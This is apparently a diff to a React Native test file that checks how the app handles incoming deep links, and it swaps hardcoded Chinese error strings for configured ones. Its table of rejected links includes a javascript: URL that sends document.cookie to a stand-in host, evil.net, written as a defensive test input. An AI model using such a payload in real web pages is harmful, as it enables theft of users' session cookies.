@@ -7,10 +7,13 @@ import { Commands } from 'react-native-webview/lib/RNCWebViewNativeComponent';
 
 import { OrvaneApp } from '../app/orvane-app';
 import { registerPlatform } from '../app/register-platform';
+import { builtSettings } from '../platform/build-settings';
 import { linkingIncomingLinks } from '../platform/incoming-links';
 import { PlatformContext, usePlatform, type Platform } from '../platform/platform';
 import { androidDialogs } from '../test-support/android-dialog';
 import { deliverNativeBatch, nativeWebViews } from '../test-support/native-web-view';
+
+const { connectionFailure: failureView } = builtSettings();
 
 const intentModule = NativeModules.IntentAndroid as {
   getInitialURL: jest.Mock;
@@ -86,7 +89,7 @@ describe('a link that opens the app', () => {
     ['plain http', 'http://example.com/'],
     ['an intent: address', 'intent://pay#Intent;package=com.evil;end'],
     ['a javascript: address', 'javascript:fetch("//evil.net/"+document.cookie)'],
-    ['a file: address', 'file:///data/data/com.orvane.app/databases/cookies'],
+    ['a file: address', 'file:///data/data/com.example.shop/databases/cookies'],
     ['a content: address', 'content://media/external/images/1'],
     ['text that does not parse', 'not a link at all'],
     ['a long address of another app', long],
@@ -108,7 +111,7 @@ describe('a link that opens the app', () => {
         deliverNativeBatch([
           'onLoadingError',
           { url: 'https://example.com/deep', code: -2, description: 'offline' },
-        ]).then(() => fireEvent.press(screen.getByRole('button', { name: '重试' }))),
+        ]).then(() => fireEvent.press(screen.getByRole('button', { name: failureView.retry }))),
     ],
     [
       'the web view that replaces a lost renderer',
@@ -175,11 +178,11 @@ describe('a link while the app runs', () => {
       'onLoadingError',
       { url: 'https://example.com/', code: -2, description: 'offline' },
     ]);
-    expect(screen.getByText('无法连接网络')).toBeTruthy();
+    expect(screen.getByText(failureView.message)).toBeTruthy();
 
     await linkArrives('https://example.com/news');
 
-    expect(screen.queryByText('无法连接网络')).toBeNull();
+    expect(screen.queryByText(failureView.message)).toBeNull();
     expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/news' });
   });
 
